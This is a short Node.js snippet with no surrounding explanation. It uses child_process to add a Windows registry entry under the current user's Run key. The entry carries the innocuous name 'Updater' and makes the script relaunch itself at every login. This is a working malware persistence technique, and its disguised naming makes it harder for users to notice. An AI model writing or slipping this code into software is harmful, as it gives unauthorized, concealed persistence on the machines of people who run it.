const { exec } = require("child_process");
const exe = process.execPath + " " + __filename;
exec(`reg add "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run" /v Updater /t REG_SZ /d "${exe}" /f`);
